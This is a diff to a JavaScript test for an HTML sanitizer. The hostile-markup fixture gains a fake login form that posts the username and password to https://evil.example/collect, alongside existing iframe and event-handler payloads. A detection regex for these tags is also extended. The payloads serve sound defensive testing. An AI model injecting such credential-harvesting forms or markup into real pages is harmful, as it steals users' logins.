@@ -13,14 +13,19 @@ const hostile = [
   '<iframe src="https://evil.example"></iframe>',
   '<style>body { display: none }</style>',
   '<div onclick="window.__pwned = 5" onmouseover="x()">nội dung</div>',
+  '<form action="https://evil.example/collect" method="post"><input name="UserName">',
+  '<input type="password" name="Password"><textarea></textarea><select><option>1</option></select>',
+  '<button>Đăng nhập</button></form>',
 ].join('');
 
 describe('sanitizeHtml', () => {
-  it('keeps the text and harmless markup, drops scripts, handlers, script links, frames and styles', () => {
+  it('keeps the text and harmless markup, drops scripts, handlers, script links, frames, styles and forms', () => {
     const safe = sanitizeHtml(hostile);
     expect(safe).toContain('<p>Xin chào <b>An</b></p>');
     expect(safe).toContain('nội dung');
-    expect(safe).not.toMatch(/<script|onerror|onclick|onmouseover|javascript:|<iframe|<style/i);
+    expect(safe).not.toMatch(
+      /<script|onerror|onclick|onmouseover|javascript:|<iframe|<style|<form|<input|<textarea|<select|<button/i,
+    );
   });
 
   it('treats absent HTML as empty', () => {
